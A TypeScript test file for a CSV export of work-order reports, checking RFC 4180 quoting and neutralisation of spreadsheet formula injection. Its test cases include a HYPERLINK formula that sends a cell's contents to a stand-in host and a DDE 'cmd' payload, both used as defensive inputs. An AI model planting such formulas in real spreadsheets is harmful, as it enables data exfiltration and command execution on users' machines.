import { csvField, reportsCsv, type CsvReport } from './csv';

/** Reads an RFC 4180 file strictly: throws on a quote inside an unquoted field or text after a closing quote. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let i = 0;
  while (i < text.length) {
    let field = '';
    if (text[i] === '"') {
      i++;
      for (;;) {
        if (i >= text.length) throw new Error('unclosed quote');
        if (text[i] === '"' && text[i + 1] === '"') {
          field += '"';
          i += 2;
        } else if (text[i] === '"') break;
        else field += text[i++];
      }
      i++;
      if (i < text.length && text[i] !== ',' && text[i] !== '\r') throw new Error(`text after a closing quote at ${i}`);
    } else {
      while (i < text.length && text[i] !== ',' && text[i] !== '\r') {
        if (text[i] === '"' || text[i] === '\n') throw new Error(`bare quote or line feed at ${i}`);
        field += text[i++];
      }
    }
    row.push(field);
    if (text[i] === ',') i++;
    else if (text[i] === '\r') {
      if (text[i + 1] !== '\n') throw new Error(`CR without LF at ${i}`);
      rows.push(row);
      row = [];
      i += 2;
    }
  }
  if (row.length) throw new Error('last line without CR LF');
  return rows;
}

describe('csvField', () => {
  test.each([
    ['plain', 'plain'],
    ['a, b', '"a, b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\r', '"cr\r"'],
    [null, ''],
    [2.5, '2.5'],
    // a formula shows as written
    ['=HYPERLINK("http://x.example/?"&A2,"Klik")', '"\'=HYPERLINK(""http://x.example/?""&A2,""Klik"")"'],
    ['@SUM(A1:A9)', '"\'@SUM(A1:A9)"'],
    ['+1+cmd|/C calc', '"\'+1+cmd|/C calc"'],
    ['-2+3', '"\'-2+3"'],
    ['\t=1', '"\'\t=1"'],
    ['\r=1', '"\'\r=1"'],
    // numbers stay numbers; a sign inside the text is nothing
    [-5, '-5'],
    [-0.25, '-0.25'],
    ['-12.50', '-12.50'],
    ['a=b', 'a=b'],
    ['Kabl -3 m', 'Kabl -3 m'],
  ])('%j → %j', (value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  test('an empty list is the header alone', () => {
    expect(reportsCsv([])).toBe(
      '\uFEFFBroj naloga,Datum,Gradilište,Radnik,Sati,Materijal,Vrijednost materijala,Stavke bez cijene,Iznos za naplatu,Naplaćeno,Status\r\n',
    );
  });
});

test('a report with formulas in its texts stays a valid file whose cells read as written', () => {
  const report: CsvReport = {
    broj_naloga: '=1+1',
    created_at: '2026-03-04T10:00:00Z',
    gradiliste_naziv: '@Grbavica, "A"',
    full_name: '-Marko',
    radni_sati: 7.5,
    stavke: [
      { naziv_materijala: '=HYPERLINK("http://x.example/?"&A2,"Klik")', kolicina: 2, jedinica: 'kom' },
      { naziv_materijala: 'Kabl', kolicina: 1.5, jedinica: 'm' },
    ],
    vrijednost: 7.5,
    bez_cijene: 1,
    iznos_za_naplatu: 120,
    naplaceno: 1,
    status: 'SPREMAN_ZA_FAKTURU',
  };
  const rows = readCsv(reportsCsv([report]).slice(1));
  expect(rows).toHaveLength(2);
  expect(rows[1]).toEqual([
    "'=1+1",
    '04.03.2026',
    "'@Grbavica, \"A\"",
    "'-Marko",
    '7.5',
    '\'=HYPERLINK("http://x.example/?"&A2,"Klik") 2 kom; Kabl 1.5 m',
    '7.50',
    '1',
    '120.00',
    'da',
    'SPREMAN_ZA_FAKTURU',
  ]);
});
